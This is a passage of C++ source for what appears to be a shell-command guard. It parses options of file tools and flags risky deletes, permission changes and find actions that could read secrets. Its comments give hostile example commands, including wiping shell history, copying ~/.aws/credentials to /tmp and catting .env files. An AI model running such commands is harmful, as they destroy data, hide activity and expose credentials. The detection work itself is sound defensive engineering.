// Files and folders: deleting, moving, linking, changing permissions, and the programs
// that only read or list them (GNU coreutils, findutils, file, tree).
#include <algorithm>

#include "knowledge/families.h"
#include "knowledge/sensitive_files.h"
#include "text.h"

namespace corvane::knowledge {
namespace {

using K = PathKind;
// Shorthands for the rows below. A row that sets no .decision takes the default that Row declares,
// so a row meant to ask has to say kAsk. The rows use designated initializers, whose fields must
// follow the order in which Row declares them.
constexpr GuardDecision kAsk = GuardDecision::Ask;
constexpr GuardDecision kNone = GuardDecision::None;

// ---------------------------------------------------------------------------
// How each program reads its options (from its --help and man page).

constexpr auto kRmLong = kWords<"recursive", "force", "dir", "verbose", "interactive",
                                "one-file-system", "no-preserve-root", "preserve-root">;
// Neither value list has an entry, so in `rm -rf build dist` both trailing words count as paths.
// The long flags are listed because a shortened spelling has to be recognised: `rm --rec /usr/lib`
// is expected to match the rows that look for --recursive.
constexpr OptionSpec kRmOptions{"", {}, kRmLong, true, true};
constexpr auto kChmodLong =
    kWords<"recursive", "changes", "silent", "quiet", "verbose", "no-preserve-root",
           "preserve-root", "reference", "from", "dereference", "no-dereference">;
// Shared with chown and chgrp in kPrograms, which is why it knows a word such as from. The mode or
// owner is not an option value here: it stays the first operand, and the chmod checks read it from
// there.
constexpr OptionSpec kChmodOptions{"", {}, kChmodLong, true, true};
constexpr auto kTruncateValue = kWords<"size", "reference">;
// Listing s and r as options with a value keeps the 0 of `truncate -s 0 app.log` from being
// counted as a path. Without it the rows that look at paths would judge a file named 0 as well.
constexpr OptionSpec kTruncateOptions{"sr", kTruncateValue, {}, true, true};
constexpr auto kXargsValue = kWords<"arg-file", "delimiter", "eof", "replace", "max-lines",
                                    "max-args", "max-procs", "max-chars", "process-slot-var">;
constexpr auto kXargsFlags =
    kWords<"null", "no-run-if-empty", "verbose", "interactive", "exit", "open-tty", "show-limits">;
// The value letters matter for `xargs -a files.txt wc -l`: files.txt belongs to -a, and the
// command starts at wc. This spec and kTrashyGlobal are the two with false in fourth place; in
// both cases a further word with options of its own follows.
constexpr OptionSpec kXargsOptions{"aEIiLnPsd", kXargsValue, kXargsFlags, false, true};
constexpr auto kCpValue = kWords<"target-directory", "suffix", "backup", "sparse", "reflink",
                                 "preserve", "no-preserve", "update">;
// Used for mv, cp and ln. With t known to take a value, `cp -t /tmp ~/.aws/credentials` has one
// operand, the source; destination_of and copies_credential then ask for the folder through
// parsed.value. If t were dropped, /tmp would look like a source.
constexpr OptionSpec kCpOptions{"tSZ", kCpValue, {}, true, true};
// The secure-deletion tools: shred(1) -n N -s SIZE; wipe(1) -Q N -l LEN -o OFF -b N -M MODE
// -T TRIES -S MODE; scrub(1) -p PATTERN -b SIZE -D NAME -s SIZE; nwipe(8) -m METHOD -l FILE
// -p PRNG -r ROUNDS -e DEVICES -P PATH. srm, sfill, sswap and sdmem take flags only.
constexpr OptionSpec kShredOptions{
    "ns", kWords<"iterations", "size", "random-source">, {}, true, true};
constexpr OptionSpec kTrashOptions{"", kWords<"trash-dir">, {}, true, true};
// Read for the words between `trash` and its subcommand; kTrashOptions covers what follows the
// subcommand. kPrograms pairs the two, and the row in kTrashy then matches on the verb `empty`.
constexpr OptionSpec kTrashyGlobal{"", {}, {}, false, true};
constexpr OptionSpec kWipeOptions{"QlobMTS", {}, {}, true, false};
constexpr OptionSpec kScrubOptions{
    "pbDs", kWords<"pattern", "blocksize", "dirent", "device-size">, {}, true, true};
constexpr OptionSpec kNwipeOptions{
    "mlpreP",
    kWords<"method", "logfile", "prng", "rounds", "exclude", "sync", "verify", "PDFreportpath">,
    {},
    true,
    true};
constexpr auto kInstallValue =
    kWords<"target-directory", "suffix", "backup", "mode", "owner", "group", "strip-program">;
constexpr OptionSpec kInstallOptions{"tSmog", kInstallValue, {}, true, true};
constexpr auto kTeeLong = kWords<"append", "ignore-interrupts", "output-error">;
// No option takes a separate value, so each remaining word is a file that gets written.
// tees_onto_start_up and tees_onto_agent_settings depend on that when they test the whole operand
// list. Also used for sponge.
constexpr OptionSpec kTeeOptions{"", {}, kTeeLong, true, true};
// find's primaries are not options: find_only_reads reads them.
constexpr OptionSpec kFindOptions{"", {}, {}, true, false, true};

constexpr auto kLsValue = kWords<"block-size", "format", "hide", "ignore", "indicator-style",
                                 "quoting-style", "sort", "time", "time-style", "tabsize", "width">;
constexpr OptionSpec kLsOptions{"ITw", kLsValue, {}, true, true};
constexpr auto kHeadValue = kWords<"lines", "bytes">;
// The value letters keep the 50 of `head -n 50 src/app.py` out of the operands. The short form
// `head -20 a.txt` is covered elsewhere, by the -# entry in kHeadHarmless.
constexpr OptionSpec kHeadOptions{"nc", kHeadValue, {}, true, true};
constexpr auto kTailValue =
    kWords<"lines", "bytes", "pid", "sleep-interval", "max-unchanged-stats">;
constexpr OptionSpec kTailOptions{"ncs", kTailValue, {}, true, true};
constexpr auto kCatLong = kWords<"show-all", "number-nonblank", "show-ends", "number",
                                 "squeeze-blank", "show-tabs", "show-nonprinting">;
constexpr OptionSpec kCatOptions{"", {}, kCatLong, true, true};
constexpr auto kWcValue = kWords<"files0-from", "total">;
// files0-from is known here as an option with a value, yet kWc leaves it out of its harmless list.
// Knowing how an option is read and accepting it as harmless are separate decisions: a new option
// may need an entry in one place or in both.
constexpr OptionSpec kWcOptions{"", kWcValue, {}, true, true};
constexpr auto kNlValue =
    kWords<"body-numbering", "section-delimiter", "footer-numbering", "header-numbering",
           "line-increment", "join-blank-lines", "number-format", "number-separator",
           "starting-line-number", "number-width">;
constexpr OptionSpec kNlOptions{"bdfhilnsvw", kNlValue, {}, true, true};
constexpr auto kWidthValue = kWords<"width", "goal", "prefix", "tabs">;
constexpr OptionSpec kWidthOptions{"wgpt", kWidthValue, {}, true, true};
constexpr auto kCutValue = kWords<"bytes", "characters", "delimiter", "fields", "output-delimiter">;
constexpr OptionSpec kCutOptions{"bcdf", kCutValue, {}, true, true};
constexpr auto kPasteValue = kWords<"delimiters">;
constexpr OptionSpec kPasteOptions{"d", kPasteValue, {}, true, true};
constexpr auto kColumnValue =
    kWords<"table-columns", "table-name", "table-order", "table-right", "table-truncate",
           "table-noextreme", "table-wrap", "table-hide", "output-separator", "separator",
           "output-width", "table-columns-limit">;
constexpr OptionSpec kColumnOptions{"NHORTEWdloscl", kColumnValue, {}, true, true};
constexpr auto kUniqValue =
    kWords<"skip-fields", "skip-chars", "check-chars", "group", "all-repeated">;
// The numbers given to -f, -s and -w must not be taken for files, because kUniq accepts one path
// at most: `uniq -f 1 in.txt` has to come out with the single operand in.txt.
constexpr OptionSpec kUniqOptions{"fsw", kUniqValue, {}, true, true};
// As with uniq, the count of operands matters: in `xxd -l 64 a.out` the 64 is the value of -l,
// which leaves one path and keeps the command within the limit set by kXxd.
constexpr OptionSpec kXxdOptions{"cglosn", {}, {}, true, false};
constexpr auto kOdValue =
    kWords<"address-radix", "skip-bytes", "read-bytes", "format", "strings", "width", "endian">;
constexpr OptionSpec kOdOptions{"AjNtSw", kOdValue, {}, true, true};
constexpr OptionSpec kHexdumpOptions{"efns", {}, {}, true, true};
constexpr auto kStringsValue = kWords<"bytes", "radix", "encoding", "target", "output-separator">;
constexpr OptionSpec kStringsOptions{"ntTes", kStringsValue, {}, true, true};
constexpr auto kSumLong = kWords<"binary", "check", "tag", "text", "zero", "ignore-missing",
                                 "quiet", "status", "strict", "warn">;
constexpr OptionSpec kSumOptions{"", {}, kSumLong, true, true};
constexpr auto kDiffValue =
    kWords<"context", "unified", "ifdef", "show-function-line", "label", "width", "tabsize",
           "exclude", "exclude-from", "starting-file", "from-file", "to-file", "horizon-lines",
           "color", "line-format", "old-line-format", "new-line-format", "unchanged-line-format",
           "palette">;
constexpr OptionSpec kDiffOptions{"CUFLSIWx", kDiffValue, {}, true, true};
constexpr auto kCmpValue = kWords<"ignore-initial", "bytes">;
constexpr OptionSpec kCmpOptions{"in", kCmpValue, {}, true, true};
constexpr auto kCommValue = kWords<"output-delimiter">;
constexpr OptionSpec kCommOptions{"", kCommValue, {}, true, true};
constexpr auto kStatValue = kWords<"format", "printf", "cached">;
constexpr OptionSpec kStatOptions{"c", kStatValue, {}, true, true};
constexpr auto kFileValue =
    kWords<"magic-file", "exclude", "exclude-quiet", "separator", "files-from", "parameter">;
constexpr OptionSpec kFileOptions{"mefFP", kFileValue, {}, true, true};
// -o is listed as taking a file name so that the name is not mistaken for a folder to list. That
// does not make it acceptable: kTree leaves -o out of its harmless flags, since it writes its
// output to that file.
constexpr OptionSpec kTreeOptions{"LPIo", {}, {}, true, false};
constexpr auto kDuValue = kWords<"max-depth", "block-size", "threshold", "exclude", "exclude-from",
                                 "time", "time-style", "files0-from">;
constexpr OptionSpec kDuOptions{"dBtX", kDuValue, {}, true, true};
constexpr auto kDfValue = kWords<"block-size", "output", "type", "exclude-type">;
constexpr OptionSpec kDfOptions{"Btx", kDfValue, {}, true, true};
constexpr auto kPathValue = kWords<"relative-to", "relative-base", "suffix">;
// One spec for realpath, readlink, basename and dirname. The s stands for basename's -s SUFFIX.
constexpr OptionSpec kPathOptions{"s", kPathValue, {}, true, true};

// ---------------------------------------------------------------------------
// Conditions data cannot say.

constexpr auto kRecursive = kWords<"-r", "-R", "--recursive">;

// parsed.operands holds indexes into in.args, not the words themselves, hence the lookup in the
// lambda. With no operands the answer is false.
bool any_operand(const Invocation& in, auto&& holds) {
  return std::any_of(in.parsed.operands.begin(), in.parsed.operands.end(),
                     [&](std::size_t k) { return holds(in.args[k]); });
}

// The test for an empty list is needed because std::all_of is true on an empty range. Without it a
// bare `rm -rf` would count as deleting nothing but disposable paths.
bool every_operand(const Invocation& in, auto&& holds) {
  return !in.parsed.operands.empty() &&
         std::all_of(in.parsed.operands.begin(), in.parsed.operands.end(),
                     [&](std::size_t k) { return holds(in.args[k]); });
}

// classify_word gives a word exactly one PathKind, and kinds is a set of them built with
// path_kinds. A kind left out of the set simply does not match, so a new PathKind has to be added
// to each set where it matters.
bool is_kind(const Word& word, const Place& place, PathKinds kinds) {
  return shell::contains(kinds, shell::classify_word(word, place));
}

// Looks at all operands, not just the destination, because the rows share it between programs that
// hurt a history from either side: `mv ~/.bash_history /tmp/x` names it first, `ln -sf /dev/null
// ~/.bash_history` names it last.
bool names_history(const Invocation& in) {
  return any_operand(
      in, [&](const Word& w) { return notable_file(w, in.place, FileRole::History) != nullptr; });
}

// Folders a tool fills and can fill again: deleting them loses nothing but time.
constexpr std::string_view kRegenerable[] = {"node_modules",
                                             "__pycache__",
                                             ".pytest_cache",
                                             ".mypy_cache",
                                             ".ruff_cache",
                                             ".tox",
                                             ".nox",
                                             ".hypothesis",
                                             "target",
                                             "dist",
                                             "build",
                                             "_build",
                                             "out",
                                             ".next",
                                             ".nuxt",
                                             ".turbo",
                                             ".parcel-cache",
                                             ".svelte-kit",
                                             ".angular",
                                             ".gradle",
                                             "coverage",
                                             "htmlcov",
                                             ".coverage",
                                             ".eggs",
                                             ".venv",
                                             "venv",
                                             ".cache",
                                             ".sass-cache",
                                             "bower_components",
                                             "vendor/bundle",
                                             "cmake-build-debug",
                                             "cmake-build-release"};

// Compares the whole name, so `build` matches and `builds` does not. Python's egg-info folders
// carry the package name in front, as in app.egg-info, and so are matched by their ending.
bool regenerable_name(std::string_view name) {
  return std::find(std::begin(kRegenerable), std::end(kRegenerable), name) !=
             std::end(kRegenerable) ||
         name.ends_with(".egg-info");
}

// A tool's cache folder (~/.cache/pip, or below it), or a regenerable folder of a project
// below the home (~/code/app/node_modules): never the home, a dot-folder of it, a system path.
bool is_regenerable_cache(const Word& word, const Place& place) {
  // A brace expands to several words, while the steps below judge a single path; one good path
  // could otherwise speak for the others.
  if (word.has_brace) return false;
  const PathKind kind = shell::classify_word(word, place);
  // An early exit for every other kind, among them the home itself, system paths and paths known
  // only at run time. What is left is a dot-folder of the home, something else in the home, or the
  // inside of the project.
  if (kind != K::HomeDot && kind != K::InHome && kind != K::Inside) return false;
  const auto path = shell::resolve_path(word.value, place);
  // Both values are optional. Without a resolved path there is nothing to compare, and without a
  // known home the cache folder cannot be located, so the answer is no and the stricter rows keep
  // their say.
  if (!path || !place.home) return false;
  const std::string cache = *place.home + "/.cache/";
  if (path->starts_with(cache) && path->size() > cache.size() &&
      path->find_first_of("*?[", cache.size()) != cache.size()) {
    return true;
  }
  // Outside the cache folder the decision rests on the last name of the path, and a wildcard could
  // match other names or other parents, so it is refused here but not in the branch above.
  if (word.has_glob) return false;
  // A dot-folder of the home does not qualify by its name alone: ~/.venv has a listed name but is
  // of kind HomeDot, so it is refused. ~/code/app/node_modules passes, since its last name is
  // listed and its kind is InHome.
  return kind != K::HomeDot && regenerable_name(base_name(*path));
}

// Inside the project below its root, in scratch space below /tmp, or a cache: what a
// recursive delete may reach without losing work.
bool is_disposable(const Word& word, const Place& place) {
  // A word with a leading dash can still arrive as an operand, for instance after `--`. It is
  // refused rather than judged as a path.
  if (word.value.starts_with('-')) return false;
  if (is_kind(word, place, shell::path_kinds({K::Inside, K::Scratch}))) {
    // A variable is accepted only if its value can be worked out beforehand: "$PWD/build" can,
    // $DIR cannot. A plain word has no expansion and passes at once.
    return !word.has_expansion || shell::resolve_word(word, place).has_value();
  }
  return is_regenerable_cache(word, place);
}

// The two halves do different jobs. The first demands that all operands be disposable, so `rm -rf
// build ~/Documents` fails on its second path. The second picks the row that applies: `rm -rf
// build /tmp/x` is disposable throughout and has one path of each kind, so both the cleanup row
// and the scratch row match.
bool disposable_with(const Invocation& in, PathKinds kinds) {
  return every_operand(in, [&](const Word& w) { return is_disposable(w, in.place); }) &&
         any_operand(in, [&](const Word& w) { return is_kind(w, in.place, kinds); });
}

bool disposable_inside(const Invocation& in) {
  return disposable_with(in, shell::path_kinds({K::Inside}));
}
bool disposable_scratch(const Invocation& in) {
  return disposable_with(in, shell::path_kinds({K::Scratch}));
}
// Same shape as disposable_with, but a cache is recognised by name and place and not by a
// PathKind, so the second half asks is_regenerable_cache instead.
bool disposable_cache(const Invocation& in) {
  return every_operand(in, [&](const Word& w) { return is_disposable(w, in.place); }) &&
         any_operand(in, [&](const Word& w) { return is_regenerable_cache(w, in.place); });
}

// The caches are taken out so that this check and disposable_cache do not both claim the same
// path. ~/.ssh matches here; ~/.cache/pip does not, while ~/.cache itself does because the cache
// test wants something below it.
bool deletes_home_dot(const Invocation& in) {
  return any_operand(in, [&](const Word& w) {
    return is_kind(w, in.place, shell::path_kinds({K::HomeDot})) &&
           !is_regenerable_cache(w, in.place);
  });
}

// The counterpart of deletes_home_dot for ordinary folders of the home: ~/projects/x matches,
// ~/projects/x/node_modules is left to the cache row. One path that matches is enough, whatever
// the others are.
bool deletes_in_home(const Invocation& in) {
  return any_operand(in, [&](const Word& w) {
    return is_kind(w, in.place, shell::path_kinds({K::InHome})) &&
           !is_regenerable_cache(w, in.place);
  });
}

// Two operands are required because mv needs a source as well as a target. The comparison is with
// the word as written, so it takes the literal /dev/null in last place.
bool onto_dev_null(const Invocation& in) {
  return in.parsed.operands.size() >= 2 && in.args[in.parsed.operands.back()].value == "/dev/null";
}

// An octal mode or symbolic mode that gives others write access (777, a+rwx, o+w).
bool world_writable(std::string_view mode) {
  // Three or four octal digits are taken as a numeric mode. A word of another length or with other
  // characters falls through to the list of symbolic spellings.
  if (mode.size() >= 3 && mode.size() <= 4 &&
      std::all_of(mode.begin(), mode.end(), [](char c) { return c >= '0' && c <= '7'; })) {
    const char others = mode.back();
    // The last digit holds the rights of others, in which write counts 2. The digits that include
    // it are 2, 3, 6 and 7: 777 ends in 7 and matches, 755 ends in 5 (read 4 plus execute 1) and
    // does not.
    return others == '7' || others == '6' || others == '3' || others == '2';
  }
  // Symbolic modes are compared as whole strings, not parsed clause by clause as in special_bits.
  // A spelling that should count has to be added to this list.
  return mode == "a+rwx" || mode == "ugo+rwx" || mode == "o+w" || mode == "a+w" ||
         mode == "o+rwx" || mode == "+w" || mode == "a=rwx" || mode == "o=rwx";
}

// The first operand of chmod is the mode, and later ones are files. With no operands there is no
// mode to read, and front() on an empty list would be undefined, so the size is tested first.
bool gives_everyone_write(const Invocation& in) {
  return !in.parsed.operands.empty() && world_writable(in.args[in.parsed.operands.front()].value);
}

// A mode that only takes rights away: 700, 600, go-rwx, o-w, a-x.
bool only_removes_rights(const Invocation& in) {
  // A mode and at least one file are needed; a lone operand cannot be told apart as one or the
  // other.
  if (in.parsed.operands.size() < 2) return false;
  const std::string_view mode = in.args[in.parsed.operands.front()].value;
  // The empty test comes first because std::all_of is true for an empty string, which would then
  // be taken for an octal mode.
  if (!mode.empty() &&
      std::all_of(mode.begin(), mode.end(), [](char c) { return c >= '0' && c <= '7'; })) {
    if (mode.size() < 3 || mode.size() > 4) return false;
    // A leading digit other than 0 sets a special bit, which adds something instead of taking it
    // away: 0700 goes on to the next test, 4700 stops here.
    if (mode.size() == 4 && mode[0] != '0') return false;  // setuid, setgid, sticky
    // Checks the digits of group and others and accepts 0, 1, 4 and 5, the ones without the write
    // bit. The owner's digit plays no part. 700 has 0 and 0 and passes; 775 fails on the 7 of the
    // group; 722 fails on the 2.
    return mode[mode.size() - 2] <= '5' && mode.back() <= '5' && mode[mode.size() - 2] != '2' &&
           mode.back() != '2' && mode[mode.size() - 2] != '3' && mode.back() != '3';
  }
  // Every clause removes: [ugoa]*-[rwxXst]+, comma-separated.
  std::size_t i = 0;
  // One turn per clause: who, a minus sign, then the rights. For go-rwx the first loop stops at
  // index 2 on the minus, the rights run from 3 to 6, and 6 is the length, so the loop ends and
  // the mode is accepted. u+x is refused at index 1, where a plus stands.
  while (i < mode.size()) {
    while (i < mode.size() && std::string_view("ugoa").find(mode[i]) != std::string_view::npos) ++i;
    if (i >= mode.size() || mode[i] != '-') return false;
    ++i;
    const std::size_t start = i;
    while (i < mode.size() && std::string_view("rwxXst").find(mode[i]) != std::string_view::npos)
      ++i;
    // A minus sign with no right behind it is malformed and is not counted as a removal.
    if (i == start) return false;
    // After the rights a clause may end only with the string or with a comma. This refuses u-w+x,
    // which takes one right away and then adds another.
    if (i < mode.size() && mode[i] != ',') return false;
    if (i < mode.size()) ++i;
  }
  // An empty mode skips both branches and arrives here, where it must not count as a removal.
  return !mode.empty();
}

// The special bits a mode sets: 4 setuid, 2 setgid ("4755", "u+s", "+s", "g+s").
int special_bits(std::string_view mode) {
  // Only a four-digit mode has a place for the special bits; a three-digit one such as 755 goes on
  // to the symbolic loop, finds no + or = there and yields 0.
  if (mode.size() == 4 &&
      std::all_of(mode.begin(), mode.end(), [](char c) { return c >= '0' && c <= '7'; })) {
    // The mask 6 keeps 4 (setuid) and 2 (setgid) and drops 1, the sticky bit. So 4755 gives 4,
    // 6755 gives 6, and 1777 gives 0.
    return (mode[0] - '0') & 6;
  }
  int bits = 0;
  std::size_t start = 0;
  // Walks the clauses between commas. find returns npos for the last one, and std::min turns that
  // into the end of the string; start then becomes size + 1 and the loop stops. An empty mode
  // takes one turn with an empty clause and adds nothing.
  while (start <= mode.size()) {
    const std::size_t comma = std::min(mode.find(',', start), mode.size());
    const std::string_view clause = mode.substr(start, comma - start);
    const std::size_t plus = clause.find_first_of("+=");
    // The s has to come after the + or =. A clause such as u-s has neither sign and is skipped,
    // because it takes the bit away.
    if (plus != std::string_view::npos && clause.find('s', plus) != std::string_view::npos) {
      const std::string_view who = clause.substr(0, plus);
      // With nobody named, or with a, the clause stands for both user and group: +s gives 4 and 2
      // together, u+s gives 4, g+s gives 2. Clauses add up, so u+s,g+s gives 6.
      const bool all = who.empty() || who.find('a') != std::string_view::npos;
      if (all || who.find('u') != std::string_view::npos) bits |= 4;
      if (all || who.find('g') != std::string_view::npos) bits |= 2;
    }
    start = comma + 1;
  }
  return bits;
}

// Reads the mode from the first operand, as gives_everyone_write does. No operands means no bits,
// so neither of the two rows for special bits matches.
int mode_bits(const Invocation& in) {
  if (in.parsed.operands.empty()) return 0;
  return special_bits(in.args[in.parsed.operands.front()].value);
}

// Setuid: a program that runs as its owner.
bool sets_setuid(const Invocation& in) {
  // Tests the bit instead of the whole value, so 6755 and +s count here although they set setgid
  // too.
  return (mode_bits(in) & 4) != 0;
}
// Setgid alone: a program runs with its group (on a folder: new files take its group).
bool sets_setgid_only(const Invocation& in) {
  // Equality, not a bit test: a mode that also sets setuid gives 6 and is left to sets_setuid.
  // That keeps the milder setgid row from applying to a setuid program.
  return mode_bits(in) == 2;
}

// find's primaries are single-dash words: the start paths come before the first.
struct FindShape {
  // Pointers into the words that find_shape was given, so a FindShape must not outlive them. In
  // the callers here it is a local that is used while the invocation is still there.
  std::vector<const Word*> starts;
  bool deletes = false;
  bool filtered = false;
};

// Compares the last part of the path, so /bin/rm is recognised as well as rm.
bool deleting_program(std::string_view name) {
  const std::string_view base = base_name(name);
  return base == "rm" || base == "shred" || base == "unlink";
}

// A test that picks some files: -name '*' or -regex '.*' pick every one.
bool is_filter(std::span<const Word> at) {
  // The caller passes the rest of the line from the current word on, which is never empty; the
  // test and its pattern are then at[0] and at[1].
  const std::string_view v = at[0].value;
  for (std::string_view test : {"-name", "-iname", "-path", "-ipath", "-wholename", "-iwholename",
                                "-regex", "-iregex", "-lname", "-ilname"}) {
    if (v != test) continue;
    // A name test at the very end has no pattern to judge, so it does not count as narrowing the
    // search.
    if (at.size() < 2) return false;
    const std::string_view pattern = at[1].value;
    // These four patterns match practically everything, and `find . -name '*' -delete` must be
    // treated like `find . -delete`. A pattern such as '*.pyc' does narrow the search and gives
    // true.
    return pattern != "*" && pattern != ".*" && pattern != "*/*" && pattern != "./*";
  }
  // -newer has many forms, among them -newermt and -newerXY, so the beginning of the word is
  // compared.
  if (v.starts_with("-newer")) return true;
  for (std::string_view test :
       {"-mtime", "-mmin", "-atime", "-amin", "-ctime", "-cmin", "-size", "-empty", "-user",
        "-group", "-perm", "-links", "-inum", "-samefile", "-nouser", "-nogroup"}) {
    if (v == test) return true;
  }
  return false;
}

// Splits a find line in two: the start paths, then the expression. The indexes begin at the first
// word after the program name. For `find . -name '*.pyc' -delete` it gives one start, deletes from
// the last word, and filtered from -name.
FindShape find_shape(std::span<const Word> args) {
  FindShape shape;
  std::size_t i = 0;
  // -H -L -P -O3 -D debug come before the paths.
  while (i < args.size() && (args[i].value == "-H" || args[i].value == "-L" ||
                             args[i].value == "-P" || args[i].value.starts_with("-O"))) {
    ++i;
  }
  // -D takes the next word as its value, which would otherwise become a start path. If that word
  // is absent, i passes the end and both loops below do nothing.
  if (i < args.size() && args[i].value == "-D") i += 2;
  for (; i < args.size(); ++i) {
    const std::string_view v = args[i].value;
    // The first word that begins with a dash, or a parenthesis or an exclamation mark, opens the
    // expression; words after it are no longer paths.
    if (v.starts_with('-') || v == "(" || v == "!" || v == ")") break;
    shape.starts.push_back(&args[i]);
  }
  for (; i < args.size(); ++i) {
    const std::string_view v = args[i].value;
    if (v == "-delete") shape.deletes = true;
    if ((v == "-exec" || v == "-execdir" || v == "-ok" || v == "-okdir") && i + 1 < args.size()) {
      // Another program run by -exec is a test that picks files (-exec grep -q ...).
      const bool deleting = deleting_program(args[i + 1].value);
      // Both flags are combined with what was found before, so a later -exec cannot undo an
      // earlier one. In `-name '*.zip' -exec unzip -n {} \; -delete` the unzip adds to filtered,
      // and the deletion comes from -delete.
      shape.deletes = shape.deletes || deleting;
      shape.filtered = shape.filtered || !deleting;
    }
    // The rest of the line is passed, not the one word, because is_filter needs the pattern that
    // follows the test.
    shape.filtered = shape.filtered || is_filter(args.subspan(i));
  }
  return shape;
}

bool find_starts_in(const FindShape& shape, const Place& place, PathKinds kinds) {
  // With no path given, GNU find starts in the working directory, so `find -delete` is judged like
  // `find . -delete`.
  if (shape.starts.empty()) return shell::contains(kinds, shell::classify_path(".", place));
  return std::any_of(shape.starts.begin(), shape.starts.end(),
                     [&](const Word* w) { return is_kind(*w, place, kinds); });
}

// Shared by the find checks and by the recursive rows of rm, chmod and chown. Adding a kind here
// changes all of them together.
constexpr PathKinds kRootHomeSystem = shell::path_kinds({K::Root, K::Home, K::System});

// Every start path written lies in the project (its root or below it).
bool starts_only_in_project(const FindShape& shape, const Place& place) {
  // std::all_of is true when no start is written, so a caller that needs a start path on the line
  // has to test for it, as find_cleans_project does.
  return std::all_of(shape.starts.begin(), shape.starts.end(), [&](const Word* start) {
    return is_kind(*start, place, shell::path_kinds({K::Inside, K::Project}));
  });
}

bool find_deletes_all(const Invocation& in) {
  const FindShape shape = find_shape(in.words);
  // Inside and Scratch are not among the kinds named here, so `find build -delete` passes by,
  // while `find . -delete` at the root of the project matches as Project. One start of a listed
  // kind suffices, since find walks all of its starts.
  return shape.deletes && !shape.filtered &&
         find_starts_in(shape, in.place,
                        kRootHomeSystem | shell::kOutsideProject |
                            shell::path_kinds({K::Project, K::VersionControl, K::BareGlob}));
}

bool find_deletes_filtered(const Invocation& in) {
  const FindShape shape = find_shape(in.words);
  // The filtered twin of find_deletes_all, with fewer kinds: a filter over root, home or a system
  // path still asks, whereas the same filter below the project is left to find_cleans_project.
  return shape.deletes && shape.filtered && find_starts_in(shape, in.place, kRootHomeSystem);
}

bool find_cleans_project(const Invocation& in) {
  const FindShape shape = find_shape(in.words);
  // All starts have to lie in the project, not just one, because this leads to a cap that lowers
  // the decision. `find . ~ -name '*.log' -delete` fails on its second start.
  return shape.deletes && shape.filtered && !shape.starts.empty() &&
         starts_only_in_project(shape, in.place);
}

bool find_deletes_unknown(const Invocation& in) {
  const FindShape shape = find_shape(in.words);
  // Does not look at filtered: when the start is $DIR, even a narrow pattern may be applied to a
  // folder nobody has seen yet.
  return shape.deletes && find_starts_in(shape, in.place, shell::path_kinds({K::Unknown}));
}

// The four primaries that run a program. -ok and -okdir ask the user first, but the program and
// its arguments are the same, so they are judged alike.
bool is_find_action(std::string_view v) {
  return v == "-exec" || v == "-execdir" || v == "-ok" || v == "-okdir";
}

bool is_find_name_test(std::string_view v) {
  return v == "-name" || v == "-iname" || v == "-path" || v == "-ipath" || v == "-wholename" ||
         v == "-iwholename" || v == "-regex" || v == "-iregex";
}

// Used while find_only_reads walks the start paths. Such a start is broad enough to hold secrets
// whatever the name patterns say, which matters once a program runs over the results.
bool walks_root_or_home(const Word& word, const Place& place) {
  return is_kind(word, place, shell::path_kinds({K::Root, K::Home}));
}

// find's own primaries only test and print: no -delete, no -fprint*/-fls (writes a file),
// no -exec of anything but a program that only reads (the inner line is judged on its own);
// and when it runs a program over what it finds, neither its start nor its name patterns
// reach secrets: every file under root or a home holds them, whatever the names.
bool find_only_reads(const Invocation& in) {
  // State for a single pass from left to right. in_paths goes from true to false and is not set
  // again; the other three flags only gather evidence, which is weighed after the loop because the
  // order of tests and actions may vary.
  bool in_paths = true;
  bool runs = false;
  bool sensitive_names = false;
  bool broad_start = false;
  const std::span<const Word> args = in.words;
  for (std::size_t i = 0; i < args.size(); ++i) {
    const Word& w = args[i];
    const std::string_view v = w.value;
    if (v.starts_with('-') || v == "(" || v == "!") in_paths = false;
    // A start path that would disclose something ends the proof at once, even when find only lists
    // names: `find ~/.ssh -name 'id_*'` is refused here.
    if (in_paths && disclosure_of(w, in.place) != Disclosure::Nothing) return false;
    broad_start = broad_start || (in_paths && walks_root_or_home(w, in.place));
    // -delete removes files and the others write one, so any of them rules out a find that only
    // reads, wherever it stands in the expression.
    for (std::string_view action : {"-delete", "-fprint", "-fprint0", "-fprintf", "-fls"}) {
      if (v == action) return false;
    }
    // A name pattern that points at secrets is noted, not refused, because printing names does not
    // open the files. `find . -name '*.pem'` still passes; with an -exec it would not.
    if (is_find_name_test(v) && i + 1 < args.size()) {
      sensitive_names =
          sensitive_names || disclosure_of_text(args[i + 1].value, in.place) != Disclosure::Nothing;
    }
    if (!is_find_action(v)) continue;
    // Finds the ; or + that closes the action. For `. -name '*.py' -exec grep -l foo {} +` the
    // words are numbered 0 to 8: -exec is at 3, grep at 4, and end stops at 8.
    std::size_t end = i + 1;
    while (end < args.size() && args[end].value != ";" && args[end].value != "+") ++end;
    // Three cases that prove nothing: an action that is not closed, an action with no command, and
    // a find inside find, whose own primaries could delete or write.
    if (end == args.size() || end == i + 1 || base_name(args[i + 1].value) == "find") return false;
    runs = true;
    // Jumps to the closing word, and the loop's ++i moves past it. The inner words are skipped so
    // that an option like grep's -l is not read as a primary of find; the inner command is judged
    // as a line of its own.
    i = end;
  }
  // Sensitive names or a broad start matter only together with a program that runs. `find / -name
  // x` alone passes this test, but the same line with -exec cat does not.
  return !(runs && (sensitive_names || broad_start));
}

// find ... -name NAME -exec CMD: the command runs on every file of that name, so a name
// that a credential (or the project's secret) has is that file read.
// A find whose every start lies in the project reaches no credential of the user's (a
// credential inside the project is the project's secret).
bool searches_only_project(const Invocation& in) {
  // Rebuilds the shape from the words instead of taking it from the caller, so the check can stand
  // on its own.
  return starts_only_in_project(find_shape(in.words), in.place);
}

bool finds_and_runs_on(const Invocation& in, FileRole role) {
  // Applies to credentials alone. For ProjectSecret the start in the project is the very case the
  // row is after, as in `find . -name '.env*' -exec cat {} +`.
  if (role == FileRole::Credential && searches_only_project(in)) return false;
  const std::span<const Word> args = in.words;
  const bool runs =
      std::any_of(args.begin(), args.end(), [](const Word& w) { return is_find_action(w.value); });
  // Without an action find prints names and opens nothing, so `find . -name '*.pem'` is not a read
  // of those files.
  if (!runs) return false;
  bool names = false;
  for (std::size_t i = 0; i < args.size(); ++i) {
    const std::string_view v = args[i].value;
    if ((v == "-name" || v == "-iname") && i + 1 < args.size()) {
      // A bare name is looked up by notable_name, while the path tests below go to notable_path,
      // which also needs the place to make sense of a path. Findings are joined with or, so one
      // telling pattern among several is enough.
      names = names || notable_name(args[i + 1].value, role) != nullptr;
    }
    if ((v == "-path" || v == "-ipath" || v == "-wholename") && i + 1 < args.size()) {
      names = names || notable_path(args[i + 1].value, in.place, role) != nullptr;
    }
  }
